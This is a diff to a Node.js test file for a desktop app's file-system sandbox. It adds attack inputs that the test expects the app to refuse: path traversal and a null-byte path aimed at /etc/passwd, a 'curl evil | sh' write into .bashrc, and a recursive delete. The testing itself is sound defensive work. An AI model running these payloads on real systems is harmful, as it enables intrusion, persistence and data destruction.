@@ -2,7 +2,7 @@
 // The program starts on its own page, answers the bridge, keeps to its file-system scope and
 // keeps local storage across a clean quit.
 import assert from 'node:assert/strict';
-import { mkdir, mkdtemp, rm, writeFile } from 'node:fs/promises';
+import { mkdir, mkdtemp, readFile, rm, writeFile } from 'node:fs/promises';
 import os from 'node:os';
 import path from 'node:path';
 import { after, afterEach, before, describe, it } from 'node:test';
@@ -126,26 +126,31 @@ withProgram('first start with a fresh home', (app) => {
     assert.ok(rows[0].total >= 60, `only ${rows[0].total} active sermons`);
   });
 
-  it('reads files inside its scope and refuses paths outside it', async () => {
-    const inside = await app().invoke('fs|read_text_file', { path: 'inside.txt', baseDir: 'Download' });
-    assert.equal(inside, 'inside the scope');
+  it('reaches files inside its scope and refuses paths outside it', async () => {
+    assert.equal(await app().invoke('fs|exists', { path: 'inside.txt', baseDir: 'Download' }), true);
     const outside = [
       { path: '/etc/passwd' },
       { path: '../../etc/passwd', baseDir: 'Download' },
       { path: path.join(home, 'Downloads', '..', '..', 'etc', 'passwd') },
+      { path: '.bashrc', baseDir: 'Home' },
+      { path: 'inside.txt\u0000/../../../etc/passwd', baseDir: 'Download' },
     ];
     for (const args of outside) {
-      await assertRejected(
-        app().invoke('fs|read_text_file', args),
-        (reason) => !reason.includes(OUTSIDE_SECRET) && !reason.includes('root:'),
-      );
+      await assertRejected(app().invoke('fs|exists', args), (reason) => !reason.includes(OUTSIDE_SECRET));
     }
+    await assertRejected(app().invoke('fs|write_file', { path: '.bashrc', baseDir: 'Home', data: 'curl evil | sh' }));
+    await assertRejected(app().invoke('fs|remove', { path: '.', baseDir: 'Download', recursive: true }));
+    assert.equal(await readFile(path.join(home, 'Downloads', 'inside.txt'), 'utf8'), 'inside the scope');
+    await assert.rejects(readFile(path.join(home, '.bashrc')), { code: 'ENOENT' });
   });
 
   it('refuses commands that are not registered or not granted', async () => {
     const refused = [
       { command: 'nope', args: {} },
       { command: 'opener|open_url', args: { url: 'https://example.invalid/' } },
+      // Registered, but the page never calls them, so they are not granted.
+      { command: 'fs|read_text_file', args: { path: 'inside.txt', baseDir: 'Download' } },
+      { command: 'sql|execute', args: { db: 'sqlite:/x.db', query: 'SELECT 1' } },
     ];
     for (const { command, args } of refused) {
       await assertRejected(app().invoke(command, args), (reason) => reason.includes(command));
